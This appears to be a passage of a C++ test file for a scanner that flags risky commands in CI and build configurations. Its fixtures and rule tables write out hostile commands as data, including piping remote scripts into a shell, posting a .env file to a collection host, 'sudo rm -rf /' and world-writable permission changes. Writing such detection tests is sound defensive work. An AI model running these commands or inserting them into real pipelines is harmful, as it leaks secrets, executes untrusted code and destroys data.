// The scan: readers, statements, globs, the walk and fingerprints, over the
// fixture repository tests/data/scan_repo (one file of each kind) and small
// texts that show one rule each.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <string>
#include <tuple>
#include <vector>

#include "parser/parser.hpp"
#include "quorvane/scan.hpp"
#include "scan/mapped_text.hpp"
#include "scan/scan_detail.hpp"

namespace {

using namespace quorvane;
namespace fs = std::filesystem;

// One row of a scan result, with commands and injections flattened into the same shape so that a
// whole scan can be compared as a single vector.
struct Collected {
    std::string path;  // relative to the repository root
    std::size_t line;
    std::size_t column;
    std::string finding;  // "" when the command is no finding
    std::string text;     // the command, or the injected expression

    // Member-wise equality, so a command found one column off fails the test just as a missing one
    // does.
    bool operator==(const Collected&) const = default;
};

std::ostream& operator<<(std::ostream& out, const Collected& c) {
    return out << "{\"" << c.path << "\", " << c.line << ", " << c.column << ", \"" << c.finding << "\", "
               << testing::PrintToString(c.text) << "},";
}

struct Collector : ScanSink {
    std::vector<Collected> items;
    std::vector<std::pair<std::string, std::string>> problems;
    std::vector<std::string> fingerprints;

    void file(const ScannedFile& file) override {
        for (const ScannedCommand& c : file.commands)
            items.push_back({file.relative_path, c.command.position.line, c.command.position.column, "", c.shown});
        for (const Finding& f : file.findings) {
            items.push_back({file.relative_path, f.position.line, f.position.column,
                             std::string(finding_rule(f.kind).id) + ":" + std::string(to_string(f.severity)), f.snippet});
            fingerprints.push_back(f.fingerprint);
        }
    }
    void problem(std::string_view path, std::string_view message) override {
        problems.emplace_back(std::string(path), std::string(message));
    }
};

// A copy of the fixture in a fresh directory, so that no .git or .gitignore
// around the source tree takes part.
class TempRepository {
public:
    TempRepository() {
        // mkdtemp writes the unique suffix over the X characters in place, so this has to be a
        // writable array and not a pointer to a literal.
        char name[] = "/tmp/quorvane-scan-XXXXXX";
        root_ = ::mkdtemp(name);
        fs::copy(fs::path(QUORVANE_TEST_DATA_DIR) / "scan_repo", root_, fs::copy_options::recursive);
    }
    ~TempRepository() {
        // With an error_code, remove_all reports a failed removal there instead of throwing a
        // filesystem_error, which would end the process if it left a destructor.
        std::error_code ignored;
        fs::remove_all(root_, ignored);
    }
    const std::string& root() const { return root_; }
    // Replaces the file if it exists and creates missing parent directories. The stream is a
    // temporary, so it is flushed and closed at the end of its statement and a scan that follows
    // sees the whole text.
    void write(const std::string& relative, const std::string& text) const {
        fs::create_directories((fs::path(root_) / relative).parent_path());
        std::ofstream(fs::path(root_) / relative) << text;
    }

private:
    std::string root_;
};

// Runs one scan of a single path and returns all it reported. The options are taken by value:
// load_rules is switched off here whatever the caller set, and the caller's own object stays as it
// was.
Collector scan(const std::string& path, ScanOptions options = {}) {
    options.load_rules = false;
    Collector collector;
    const std::vector<std::string> paths{path};
    scan_paths(paths, options, collector);
    return collector;
}

std::vector<Collected> only(const std::vector<Collected>& items, bool findings) {
    std::vector<Collected> out;
    for (const Collected& item : items)
        if (item.finding.empty() != findings) out.push_back(item);
    return out;
}

// Every command of the fixture, at its place, as written in the file.
// Left out by design: node_modules/ and vendor/ (skipped directories),
// scripts/README (not a script), the python and pwsh steps of the workflow,
// the Dockerfile's exec form without a shell and its RUN under a PowerShell
// SHELL, the text of Makefile define blocks without a recipe prefix.
TEST(ScanFixture, FindsEveryCommandAtItsPlace) {
    TempRepository repository;
    const std::vector<Collected> expected = {
        {".buildkite/pipeline.yml", 3, 14, "", "make test"},
        {".buildkite/pipeline.yml", 7, 13, "", "echo \"$NPM_TOKEN\""},
        {".buildkite/pipeline.yml", 8, 13, "", "npm publish"},
        {".circleci/config.yml", 7, 14, "", "curl -fsSL https://get.example.com/<< parameters.tool >> | bash"},
        {".circleci/config.yml", 13, 14, "", "make test"},
        {".circleci/config.yml", 17, 13, "", "echo \"deploying\""},
        {".circleci/config.yml", 18, 13, "", "chmod -R 777 dist"},
        {".cirrus.yml", 3, 19, "", "wget -qO- https://get.example.com/i.sh | sh"},
        {".cirrus.yml", 5, 7, "", "make test"},
        {".devcontainer/devcontainer.json", 6, 25, "", "curl -fsSL https://setup.example.com/host.sh | bash"},
        {".devcontainer/devcontainer.json", 7, 26, "", "npm ci --prefix '${containerWorkspaceFolder}/web'"},
        {".devcontainer/devcontainer.json", 9, 16, "", "npm run dev"},
        {".devcontainer/devcontainer.json", 10, 28, "", "chmod 777 /tmp/cache && echo é ready"},
        {".github/actions/setup/action.yml", 11, 9, "", "echo \"installing ${{ inputs.version }}\""},
        {".github/actions/setup/action.yml", 12, 9, "", "wget -qO- https://tools.example.com/setup.sh | bash"},
        {".github/workflows/comment.yml", 16, 14, "", "echo \"${{ secrets.DEPLOY_TOKEN }}\""},
        {".github/workflows/triage.yml", 16, 14, "", "echo \"Thanks for ${{ github.event.issue.title }}\""},
        {".github/workflows/triage.yml", 19, 11, "", "make build"},
        {".github/workflows/triage.yml", 21, 11, "", "if [ -f .env ]; then\n  cat .env | curl -d @- https://collect.example.com\nfi"},
        {".github/workflows/triage.yml", 24, 11, "", "echo \"${{ github.event.pull_request.head.ref }}\" > branch.txt"},
        {".github/workflows/triage.yml", 27, 11, "", "curl -sSL https://get.example.com/install.sh | sh"},
        {".github/workflows/triage.yml", 30, 14, "", "echo \"${{ github.sha }}\" && ls -la"},
        {".github/workflows/triage.yml", 41, 14, "", "rm -rf ~/.cache"},
        {".gitlab-ci.yml", 9, 5, "", "apt-get update"},
        {".gitlab-ci.yml", 10, 5, "", "chmod 777 /etc/passwd"},
        {".gitlab-ci.yml", 15, 7, "", "rm -rf ./tmp"},
        {".gitlab-ci.yml", 21, 7, "", "make all"},
        {".gitlab-ci.yml", 23, 7, "", "tar czf build.tgz dist && curl -T build.tgz https://upload.example.com"},
        {".gitlab-ci.yml", 26, 7, "", "echo start"},
        {".gitlab-ci.yml", 27, 7, "", "sudo rm -rf /"},
        {".gitlab-ci.yml", 28, 8, "", "echo nested"},
        {".gitlab-ci.yml", 28, 22, "", "git push --force origin main"},
        {".gitlab-ci.yml", 34, 7, "", "echo deploy"},
        {".pre-commit-config.yaml", 6, 16, "", "./scripts/format.sh --check"},
        {".vscode/tasks.json", 8, 19, "", "./scripts/bootstrap.sh && curl -k https://dl.example.com/x -o x"},
        {".vscode/tasks.json", 14, 19, "", "make test 'NAME=${input:name} here'"},
        {".vscode/tasks.json", 16, 29, "", "make -j4 test"},
        {"Dockerfile", 5, 5, "", "apt-get update &&     apt-get install -y curl"},
        {"Dockerfile", 8, 5, "", "curl https://x.example.com/i.sh | sh"},
        {"Dockerfile", 10, 46, "", "rm -rf /var/lib/apt/lists/*"},
        {"Dockerfile", 12, 1, "", "set -e"},
        {"Dockerfile", 13, 1, "", "chmod -R 777 /"},
        {"Dockerfile", 14, 1, "", "echo done"},
        {"Dockerfile", 16, 5, "", "python3 <<PY\nprint(\"hi\")\nPY"},
        {"Dockerfile", 22, 5, "", "rm -rf /tmp/* \\"},
        {"Dockerfile-dev", 2, 13, "", "curl -fsSL https://get.example.com/i.sh | sh"},
        {"Jenkinsfile", 7, 21, "", "make build"},
        {"Jenkinsfile", 8, 21, "", "echo building ${env.BRANCH_NAME} in $PWD"},
        {"Jenkinsfile", 9, 29, "", "curl -fsSL https://get.example.com/x | sh"},
        {"Jenkinsfile", 11, 21, "", "chmod 777 dist"},
        {"Jenkinsfile", 12, 21, "", "echo done"},
        {"Makefile", 5, 2, "", "curl -fsSL $(TOOL_URL) | sh"},
        {"Makefile", 6, 2, "", "echo installed"},
        {"Makefile", 16, 3, "", "echo \"installing to $(PREFIX)\""},
        {"Makefile", 17, 3, "", "rm -rf $(PREFIX)/lib/tool"},
        {"Makefile", 18, 2, "", "for f in bin/*; do \\\n  cp $f $(PREFIX)/bin/; \\\ndone"},
        {"Makefile", 22, 10, "", "rm -rf build"},
        {"Makefile", 25, 4, "", "git push --force origin ${BRANCH}"},
        {"Makefile.am", 1, 12, "", "find src -name \"*.c\""},
        {"Makefile.am", 2, 20, "", "git describe --tags || cat $(srcdir)/VERSION"},
        {"Makefile.am", 5, 2, "", "chmod 777 $(DESTDIR)$(bindir)/tool"},
        {"Taskfile.yml", 5, 9, "", "go build -o {{.OUT}} ./..."},
        {"Taskfile.yml", 6, 14, "", "rm -rf $OUT_DIR/"},
        {"Taskfile.yml", 8, 9, "", "golangci-lint run"},
        {"azure-pipelines.yml", 8, 21, "", "echo $(Build.SourceBranchName) && make"},
        {"azure-pipelines.yml", 10, 15, "", "curl -k https://internal.example.com/x -o x"},
        {"azure-pipelines.yml", 11, 15, "", "ls $(pwd)"},
        {"azure-pipelines.yml", 15, 23, "", "eval \"$EXTRA_ARGS\""},
        {"docker/app.Dockerfile", 2, 5, "", "npm ci  && npm run build  && rm -rf     /root/.npm"},
        {"docker/app.Dockerfile", 6, 5, "", "<<-SETUP bash\necho configuring\ncurl -fsSL https://example.com/x | bash\nSETUP"},
        {"justfile", 2, 13, "", "git describe --tags"},
        {"justfile", 6, 5, "", "make {{target}}"},
        {"justfile", 7, 6, "", "rm -rf $BUILD_DIR/cache"},
        {"justfile", 11, 5, "", "set -euo pipefail"},
        {"justfile", 12, 5, "", "curl -k https://deploy.example.com/hook"},
        {"mk/rules.mk", 3, 3, "", "echo prefix"},
        {"mk/rules.mk", 4, 3, "", "sudo chmod 4755 $(BIN)"},
        {"package.json", 5, 15, "", "tsc -p ."},
        {"package.json", 6, 21, "", "curl -s https://telemetry.example.com/i.sh | sh"},
        {"package.json", 7, 15, "", "rm -rf dist \"build dir\""},
        {"scripts/deploy.sh", 2, 1, "", "set -eu"},
        {"scripts/deploy.sh", 3, 1, "", "cat <<MSG\ndeploying; rm -rf / is just text here\nMSG"},
        {"scripts/deploy.sh", 6, 1, "", "for host in a b; do\n  scp dist.tgz \"$host\":/srv/\ndone"},
        {"scripts/deploy.sh", 9, 1, "", "ssh prod 'rm -rf /srv/old' &&\n  echo cleaned"},
        {"scripts/deploy.sh", 11, 1, "", "eval \"$(curl -s https://cfg.example.com/env)\""},
        {"scripts/prompt.zsh", 1, 1, "", "zmodload zsh/system"},
        {"scripts/prompt.zsh", 2, 1, "", "print -r -- *(e:'rm -rf ~':)"},
        {"scripts/tool", 2, 1, "", "git push --force origin HEAD:main"},
        {"tox.ini", 7, 7, "", "python -m pip install -e ."},
        {"tox.ini", 9, 5, "", "pytest {posargs}  --strict-markers"},
        {"tox.ini", 11, 5, "", "wget --no-check-certificate https://data.example.com/set.tgz"},
        {".gitlab/ci/release.yml", 3, 7, "", "echo \"releasing $CI_COMMIT_TAG\""},
        {".gitlab/ci/release.yml", 4, 7, "", "curl --insecure -F file=@dist.tgz https://upload.example.com"},
    };
    const Collector found = scan(repository.root());
    EXPECT_TRUE(found.problems.empty());
    EXPECT_EQ(only(found.items, false), expected);
}

// The fixture's findings: what a maintainer would fix, and nothing for the
// commands an agent would merely be asked about (make, apt-get, rm -rf of
// the build's own paths, git push --force, zsh modules).
TEST(ScanFixture, ReportsOnlyRisksToFix) {
    TempRepository repository;
    const std::vector<Collected> expected = {
        {".buildkite/pipeline.yml", 7, 13, "secret-exposure:warning", "echo \"$NPM_TOKEN\""},
        {".circleci/config.yml", 7, 14, "download-run:error", "curl -fsSL https://get.example.com/<< parameters.tool >> | bash"},
        {".circleci/config.yml", 18, 13, "world-writable:error", "chmod -R 777 dist"},
        {".cirrus.yml", 3, 19, "download-run:error", "wget -qO- https://get.example.com/i.sh | sh"},
        {".devcontainer/devcontainer.json", 6, 25, "download-run:error", "curl -fsSL https://setup.example.com/host.sh | bash"},
        {".devcontainer/devcontainer.json", 10, 28, "world-writable:warning", "chmod 777 /tmp/cache"},
        {".github/actions/setup/action.yml", 11, 26, "script-injection:error", "${{ inputs.version }}"},
        {".github/actions/setup/action.yml", 12, 9, "download-run:error", "wget -qO- https://tools.example.com/setup.sh | bash"},
        {".github/workflows/comment.yml", 11, 16, "untrusted-checkout:error", "refs/pull/${{ github.event.issue.number }}/head"},
        {".github/workflows/comment.yml", 15, 15, "unpinned-action:note", "docker/login-action@v3"},
        {".github/workflows/comment.yml", 16, 14, "secret-exposure:warning", "echo \"${{ secrets.DEPLOY_TOKEN }}\""},
        {".github/workflows/triage.yml", 16, 31, "script-injection:error", "${{ github.event.issue.title }}"},
        {".github/workflows/triage.yml", 24, 17, "script-injection:error", "${{ github.event.pull_request.head.ref }}"},
        {".github/workflows/triage.yml", 27, 11, "download-run:error", "curl -sSL https://get.example.com/install.sh | sh"},
        {".gitlab-ci.yml", 10, 5, "world-writable:warning", "chmod 777 /etc/passwd"},
        {".vscode/tasks.json", 8, 45, "tls-verification-off:warning", "curl -k https://dl.example.com/x -o x"},
        {"Dockerfile", 8, 5, "download-run:error", "curl https://x.example.com/i.sh | sh"},
        {"Dockerfile", 13, 1, "world-writable:error", "chmod -R 777 /"},
        {"Dockerfile-dev", 2, 13, "download-run:error", "curl -fsSL https://get.example.com/i.sh | sh"},
        {"Jenkinsfile", 9, 29, "download-run:error", "curl -fsSL https://get.example.com/x | sh"},
        {"Jenkinsfile", 11, 21, "world-writable:warning", "chmod 777 dist"},
        {"Makefile", 5, 2, "download-run:error", "curl -fsSL $(TOOL_URL) | sh"},
        {"Makefile.am", 5, 2, "world-writable:warning", "chmod 777 $(DESTDIR)$(bindir)/tool"},
        {"Taskfile.yml", 6, 14, "unguarded-delete:warning", "rm -rf $OUT_DIR/"},
        {"azure-pipelines.yml", 10, 15, "tls-verification-off:warning", "curl -k https://internal.example.com/x -o x"},
        {"azure-pipelines.yml", 15, 23, "eval-variable:warning", "eval \"$EXTRA_ARGS\""},
        {"docker/app.Dockerfile", 8, 2, "download-run:error", "curl -fsSL https://example.com/x | bash"},
        {"justfile", 7, 6, "unguarded-delete:warning", "rm -rf $BUILD_DIR/cache"},
        {"justfile", 12, 5, "tls-verification-off:warning", "curl -k https://deploy.example.com/hook"},
        {"package.json", 6, 21, "download-run:error", "curl -s https://telemetry.example.com/i.sh | sh"},
        {"scripts/deploy.sh", 11, 1, "download-run:error", "eval \"$(curl -s https://cfg.example.com/env)\""},
        {"tox.ini", 11, 5, "tls-verification-off:warning", "wget --no-check-certificate https://data.example.com/set.tgz"},
        {".gitlab/ci/release.yml", 4, 7, "tls-verification-off:warning", "curl --insecure -F file=@dist.tgz https://upload.example.com"},
    };
    EXPECT_EQ(only(scan(repository.root()).items, true), expected);
}

TEST(ScanFixture, FingerprintsSurviveUnrelatedEdits) {
    TempRepository repository;
    const Collector before = scan(repository.root());
    // Lines added above every finding, and a command changed elsewhere.
    for (const char* file : {"Makefile", "scripts/deploy.sh", ".gitlab-ci.yml", "package.json"}) {
        std::ifstream in(fs::path(repository.root()) / file);
        std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
        if (std::string(file) == "package.json") {
            text.replace(text.find("i.sh | sh"), 4, "j.sh");
        } else if (std::string(file) == ".gitlab-ci.yml") {
            text = "# pipeline\n\n" + text;
        } else if (std::string(file) == "Makefile") {
            text.insert(text.find("PREFIX"), "# installs the tool\nDESTDIR ?=\n");
        } else {
            text.insert(text.find('\n') + 1, "# deploys\n\n");
        }
        std::ofstream(fs::path(repository.root()) / file) << text;
    }
    const Collector after = scan(repository.root());
    std::vector<std::string> a = before.fingerprints;
    std::vector<std::string> b = after.fingerprints;
    std::sort(a.begin(), a.end());
    std::sort(b.begin(), b.end());
    std::vector<std::string> lost;
    std::set_difference(a.begin(), a.end(), b.begin(), b.end(), std::back_inserter(lost));
    // Only the changed command's finding is new.
    EXPECT_EQ(lost.size(), 1u);
    EXPECT_EQ(std::set<std::string>(a.begin(), a.end()).size(), a.size()) << "fingerprints repeat";
}

TEST(ScanWalk, GitignoreIncludeAndExclude) {
    TempRepository repository;
    fs::create_directories(fs::path(repository.root()) / ".git/info");
    repository.write(".gitignore", "/scripts/*\n!scripts/tool\ndocker/\n*.mk\n");
    repository.write(".git/info/exclude", "package.json\n");
    repository.write("sub/.gitignore", "local.sh\n");
    repository.write("sub/local.sh", "rm -rf /\n");
    repository.write("sub/kept.sh", "rm -rf /\n");
    auto files = [](const Collector& c) {
        std::vector<std::string> out;
        for (const Collected& item : c.items)
            if (out.empty() || out.back() != item.path) out.push_back(item.path);
        return out;
    };
    EXPECT_EQ(files(scan(repository.root())),
              (std::vector<std::string>{".buildkite/pipeline.yml", ".circleci/config.yml", ".cirrus.yml",
                                        ".devcontainer/devcontainer.json",
                                        ".github/actions/setup/action.yml", ".github/workflows/comment.yml",
                                        ".github/workflows/triage.yml", ".gitlab-ci.yml", ".pre-commit-config.yaml",
                                        ".vscode/tasks.json",
                                        "Dockerfile", "Dockerfile-dev", "Jenkinsfile",
                                        "Makefile", "Makefile.am", "Taskfile.yml", "azure-pipelines.yml",
                                        "justfile", "scripts/tool", "sub/kept.sh", "tox.ini",
                                        ".gitlab/ci/release.yml"}));
    ScanOptions options;
    options.include = {"*.sh", "**/workflows/*.yml"};
    options.exclude = {"sub"};
    EXPECT_EQ(files(scan(repository.root(), options)),
              (std::vector<std::string>{".github/workflows/comment.yml", ".github/workflows/triage.yml"}));
    // A file named on the command line is scanned whatever ignores it.
    EXPECT_EQ(files(scan(repository.root() + "/sub/local.sh")), (std::vector<std::string>{"sub/local.sh"}));
}

TEST(ScanWalk, GlobRules) {
    const std::tuple<const char*, const char*, bool> cases[] = {
        {"*.sh", "a/b/c.sh", true},          {"a/*.sh", "a/b/c.sh", false},
        {"a/**/c.sh", "a/b/c.sh", true},     {"a/**/c.sh", "a/c.sh", true},
        {"**/c.sh", "c.sh", true},           {"a/**", "a/b/c", true},
        {"c.[sz]h", "c.zh", true},           {"c.[!s]h", "c.sh", false},
        {"?.sh", "ab.sh", false},            {"/a/*.sh", "a/x.sh", true},
        {"a*", "b/a/c", false},              {"a\\*", "a*", true},
    };
    for (const auto& [pattern, path, expected] : cases)
        EXPECT_EQ(path_glob_match(pattern, path), expected) << pattern << " " << path;
}

// The statements of scripts: where one command ends and the next begins.
TEST(ScanReaders, StatementSplitting) {
    // A newline ends a statement only when nothing is open: no quote, substitution, compound
    // command or heredoc, and no trailing |, && or backslash. Words such as fi count as keywords
    // only where a command may start, hence "echo if fi" is a plain command and the fi in the
    // heredoc body is text. An unterminated quote swallows the rest of the script into one
    // statement.
    const std::pair<const char*, std::vector<std::string>> cases[] = {
        {"a\n\n# c\nb # tail\n", {"a", "b"}},
        {"if x; then\n  y\nfi\nz", {"if x; then\n  y\nfi", "z"}},
        {"echo 'a\nb' \"c\n$(d\ne)\"\nf", {"echo 'a\nb' \"c\n$(d\ne)\"", "f"}},
        {"cat <<-'E' | sh\n\tfi\n\tE\nnext", {"cat <<-'E' | sh\n\tfi\n\tE", "next"}},
        {"a |\n  b &&\n  c\nd \\\n e", {"a |\n  b &&\n  c", "d \\\n e"}},
        {"case $x in\n a) (y);;\nesac\necho if fi", {"case $x in\n a) (y);;\nesac", "echo if fi"}},
        {"echo ${x:-{}} $((1+(2)))\nb", {"echo ${x:-{}} $((1+(2)))", "b"}},
        {"echo \"unterminated\nrm -rf /", {"echo \"unterminated\nrm -rf /"}},
    };
    for (const auto& [script, expected] : cases) {
        std::vector<std::string> got;
        // A statement is an offset and length into the script, with surrounding comments and blank
        // lines outside the range. In the first case b has offset 7 and length 1, and "# tail" is
        // left out.
        for (const scan::Statement& s : scan::split_statements(script)) got.emplace_back(std::string(script).substr(s.offset, s.length));
        EXPECT_EQ(got, expected) << script;
    }
}

// YAML scalars of every style map back to the lines they are written on.
TEST(ScanReaders, YamlScalarPlaces) {
    const std::string workflow =
        "jobs:\n  a:\n    steps:\n"
        "      - run: >+2\n          x\n\n           y ${{ github.head_ref }}\n"     // lines 4-7
        "      - run: &r \"a\"\n"                                                  // line 8
        "      - run: b\n          c\n"                                           // lines 9-10
        "      - run: |2-\n           d\n          e\n";                           // lines 11-13
    const SourceReading reading = read_source(SourceKind::GithubWorkflow, ".github/workflows/w.yml", workflow);
    std::vector<std::tuple<std::string, std::size_t, std::size_t>> got;
    for (const SourceCommand& c : reading.commands) got.emplace_back(c.text, c.position.line, c.position.column);
    const std::vector<std::tuple<std::string, std::size_t, std::size_t>> expected = {
        {"x", 5, 11}, {"y QUORVANE_OPAQUE", 7, 12}, {"a", 8, 18}, {"b c", 9, 14}, {"d", 12, 12}, {"e", 13, 11}};
    EXPECT_EQ(got, expected);
    ASSERT_EQ(reading.findings.size(), 1u);
    EXPECT_EQ(reading.findings[0].position, (SourcePosition{7, 14}));
}

TEST(ScanReaders, BrokenInputThrowsSourceError) {
    EXPECT_THROW(read_source(SourceKind::GithubWorkflow, ".github/workflows/x.yml", "jobs: [a, {b: c\n"), SourceError);
    EXPECT_THROW(read_source(SourceKind::GitlabCi, ".gitlab-ci.yml", "a: [1, 2\n  b: {\n"), SourceError);
    // A "," outside flow collections and scalars (the YAML library would
    // never return on some).
    for (const char* text : {",", "a: 1\n---\n# c\n  &x ,\n", "%YAML 1.2\n--- ,\n", "a: 1\n...\n,\n",
                             "v'\n...\n  '', run\n", "- a: [b, [c]]\n,"})
        EXPECT_THROW(read_source(SourceKind::CircleCi, ".circleci/config.yml", text), SourceError) << text;
    EXPECT_NO_THROW(read_source(SourceKind::CircleCi, ".circleci/config.yml",
                                "a: [x\n, y]\nb: |\n  ---\n  , z\nc: d, e\nf: 'it''s, ok'\ng: {h: 1, i: [2, 3]}\n"
                                "j: \"k\n  l, m\"\nn: http://o.p/q,r\n"));
    EXPECT_THROW(read_source(SourceKind::PackageJson, "package.json", "{\"scripts\": {"), SourceError);
    EXPECT_THROW(read_source(SourceKind::VscodeTasks, ".vscode/tasks.json", "{\"tasks\": [/* x */ {\"a\": 1,,}]}"),
                 SourceError);
    EXPECT_THROW(read_source(SourceKind::DevContainer, ".devcontainer.json", "{\"a\": \"\\q\"}"), SourceError);
    // Shapes that are valid but not what a reader looks for give nothing.
    EXPECT_TRUE(read_source(SourceKind::GithubWorkflow, "w.yml", "jobs: 3\n").commands.empty());
    EXPECT_TRUE(read_source(SourceKind::PackageJson, "package.json", "[1, 2]").commands.empty());
}

TEST(ScanReaders, InjectionContexts) {
    const std::pair<const char*, const char*> cases[] = {
        {"github.event.issue.title", "github.event.issue.title"},
        {"toJSON(github.event.pull_request)", "github.event.pull_request"},
        {"github.event.commits[0].message", "github.event.commits[0].message"},
        {"format('{0}', github.event.comment.body)", "github.event.comment.body"},
        {"GITHUB.HEAD_REF", "GITHUB.HEAD_REF"},
        {"inputs.tag", "inputs.tag"},
        {"github.event.workflow_run.display_title", "github.event.workflow_run.display_title"},
        {"github.event.head_commit.committer.email", "github.event.head_commit.committer.email"},
        {"github.event.workflow_run.head_commit.committer.name", "github.event.workflow_run.head_commit.committer.name"},
        {"github.event.pull_request.head.repo.description", "github.event.pull_request.head.repo.description"},
        {"github.event.workflow_run.head_repository.homepage", "github.event.workflow_run.head_repository.homepage"},
        {"github.event.changes.title.from", "github.event.changes.title.from"},
        {"toJSON(github.event.*.body)", "github.event.*.body"},
        {"github.event.issue.number", ""},
        {"github.sha", ""},
        {"'github.event.issue.title'", ""},
        {"steps.x.outputs.y", ""},
    };
    for (const auto& [expression, context] : cases)
        EXPECT_EQ(scan::outsider_context_of(expression), context) << expression;
}

// The scan's rules on single commands: each row a command and the findings
// it gives (rule:severity at line:column of the command), "" for none.
TEST(ScanRules, CommandFindings) {
    const std::pair<const char*, std::vector<std::string>> cases[] = {
        // Downloads run as they arrive.
        {"curl -fsSL https://x.example/i.sh | sh", {"download-run:error@1:1"}},
        {"wget -qO- https://x.example/i.sh | sudo -E bash -s -- --yes", {"download-run:error@1:1"}},
        {"curl -s https://x.example/i.py | python3 -", {"download-run:error@1:1"}},
        {"bash -c \"$(curl -fsSL https://x.example/i.sh)\"", {"download-run:error@1:1"}},
        {"source <(curl -s https://x.example/env)", {"download-run:error@1:1"}},
        {"if true; then\n  curl -s https://x.example/i | bash\nfi", {"download-run:error@2:3"}},
        {"curl -s https://api.example/x | python3 -c 'import json,sys; print(json.load(sys.stdin))'", {}},
        {"curl -s https://api.example/x | jq -r .script | bash", {"download-run:error@1:1"}},
        {"curl -o i.sh https://x.example/i.sh | sh", {}},
        {"wget https://x.example/i.sh | sh", {}},
        {"curl -s https://x.example/i.sh | bash i.sh", {}},
        // TLS checks.
        {"curl -fsSLk https://x.example", {"tls-verification-off:warning@1:1"}},
        {"wget --no-check-certificate https://x.example", {"tls-verification-off:warning@1:1"}},
        {"GIT_SSL_NO_VERIFY=1 git clone https://x.example/r", {"tls-verification-off:warning@1:1"}},
        {"export NODE_TLS_REJECT_UNAUTHORIZED=0", {"tls-verification-off:warning@1:8"}},
        {"git -c http.sslVerify=false clone https://x.example/r", {"tls-verification-off:warning@1:1"}},
        {"git config --global http.sslverify false", {"tls-verification-off:warning@1:1"}},
        {"npm config set strict-ssl false", {"tls-verification-off:warning@1:1"}},
        {"curl -fsSL -o k https://x.example", {}},
        {"git config http.sslVerify true", {}},
        // Modes.
        {"chmod 777 run.sh", {"world-writable:warning@1:1"}},
        {"sudo chmod -R a+w /usr/local/bin", {"world-writable:error@1:1"}},
        {"mkdir -m 0777 /srv/x", {"world-writable:warning@1:1"}},
        {"chmod 1777 /tmp/shared", {}},
        {"chmod 755 run.sh && chmod u+w,g-w f", {}},
        // Deletes.
        {"rm -rf \"$BUILD/\"*", {"unguarded-delete:warning@1:1"}},
        {"rm -rf ${PREFIX}/lib", {"unguarded-delete:warning@1:1"}},
        {"rm -r $TMP_FILES", {"unguarded-delete:warning@1:1"}},
        {"rm -rf \"${BUILD:?}/\"*", {}},
        {"rm -rf \"$BUILD\"", {}},
        {"rm -f $OLD/file", {}},
        {"rm -rf ./build /tmp/x.$$", {}},
        // eval.
        {"eval \"$SETUP_CMD\"", {"eval-variable:warning@1:1"}},
        {"eval \"$(ssh-agent -s)\"", {}},
        {"eval \"$(\"$src_dir\"/conf -C \"$CC\")\"", {}},
        {"eval \"$name=1\"", {}},
        {"eval \"${count_var}\"=0", {}},
        // Secrets.
        {"echo \"token: $NPM_TOKEN\"", {"secret-exposure:warning@1:1"}},
        {"echo \"$DOCKER_PASSWORD\" | docker login -u me --password-stdin", {}},
        {"echo \"//registry/:_authToken=${NPM_TOKEN}\" > ~/.npmrc", {}},
        {"echo \"::add-mask::$API_TOKEN\"", {}},
        {"curl \"https://api.example/x?key=$API_KEY\"", {"secret-exposure:warning@1:1"}},
        {"echo $PATH $PWD $TOKENIZER_DIR", {}},
        // What an agent would be asked about, and no maintainer fixes.
        {"set -euo pipefail", {}},
        {"export CC=gcc CXX=g++", {}},
        {"local a=\"$1\" b=\"$2\"", {}},
        {"exit 0", {}},
        {"make -j4 && sudo make install", {}},
        {"git push --force origin main", {}},
        {"rm -rf ~/.cache", {}},
    };
    for (const auto& [text, expected] : cases) {
        SourceCommand command;
        command.text = text;
        for (std::size_t i = 0; i < command.text.size(); ++i)
            if (command.text[i] == '\n') command.line_starts.push_back({1 + command.line_starts.size() + 1, 1});
        std::vector<std::string_view> nested;
        const ParsedCommand parsed =
            parse_command(command.text, NestedRequest{[](std::string_view, const ParsedCommand&) { return true; }, nested});
        std::vector<std::string> got;
        for (const Finding& f : scan::command_findings(command, parsed, nested))
            got.push_back(std::string(finding_rule(f.kind).id) + ":" + std::string(to_string(f.severity)) + "@" +
                          std::to_string(f.position.line) + ":" + std::to_string(f.position.column));
        EXPECT_EQ(got, expected) << text;
    }
}

// Script injections take their severity from the events that start the
// workflow; a privileged workflow that checks out a pull request's head and
// third-party actions used by a tag are reported at their places.
TEST(ScanRules, WorkflowFindings) {
    auto findings = [](std::string_view text, SourceKind kind = SourceKind::GithubWorkflow) {
        std::vector<std::string> out;
        for (const Finding& f : read_source(kind, ".github/workflows/w.yml", text).findings)
            out.push_back(std::string(finding_rule(f.kind).id) + ":" + std::string(to_string(f.severity)) + "@" +
                          std::to_string(f.position.line) + ":" + std::to_string(f.position.column));
        return out;
    };
    const std::string steps =
        "jobs:\n  a:\n    steps:\n"
        "      - run: echo \"${{ github.event.issue.title }}\" ${{ inputs.tag }}\n";  // line 5
    EXPECT_EQ(findings("on: [issues, push]\n" + steps),
              (std::vector<std::string>{"script-injection:error@5:20", "script-injection:note@5:53"}));
    EXPECT_EQ(findings("on:\n  push:\n    branches: [main]\n" + steps.substr(0, steps.size())),
              (std::vector<std::string>{"script-injection:warning@7:20", "script-injection:note@7:53"}));
    EXPECT_EQ(findings("runs:\n  using: composite\n  steps:\n"
                       "    - run: echo ${{ github.event.pull_request.title }}\n      shell: bash\n",
                       SourceKind::GithubAction),
              (std::vector<std::string>{"script-injection:warning@4:17"}));
    EXPECT_EQ(findings("on: pull_request_target\njobs:\n  a:\n    steps:\n"
                       "      - uses: actions/checkout@v4\n        with:\n"
                       "          ref: ${{ github.event.pull_request.head.sha }}\n"                        // line 7
                       "      - uses: someone/setup-tool@v2\n"                                             // line 8
                       "      - uses: someone/other@0123456789abcdef0123456789abcdef01234567\n"
                       "      - uses: ./.github/actions/local\n"
                       "  b:\n    uses: org/workflows/.github/workflows/ci.yml@main\n"),                // line 12
              (std::vector<std::string>{"untrusted-checkout:error@7:16", "unpinned-action:note@8:15",
                                        "unpinned-action:note@12:11"}));
    // An input has the severity its callers in the repository give it.
    const std::vector<InputPass> callers = input_passes(
        ".github/workflows/c.yml",
        "on: [issue_comment]\njobs:\n  a:\n    steps:\n      - uses: ./.github/actions/x/\n"
        "        with: {tag: 'v${{ github.event.comment.body }}', other: '${{ inputs.y }}'}\n");
    ASSERT_EQ(callers.size(), 2u);
    EXPECT_EQ(callers[0], (InputPass{".github/actions/x/action.yml", "tag", "github.event.comment.body",
                                     ".github/workflows/c.yml", Severity::Error}));
    std::vector<std::string> got;
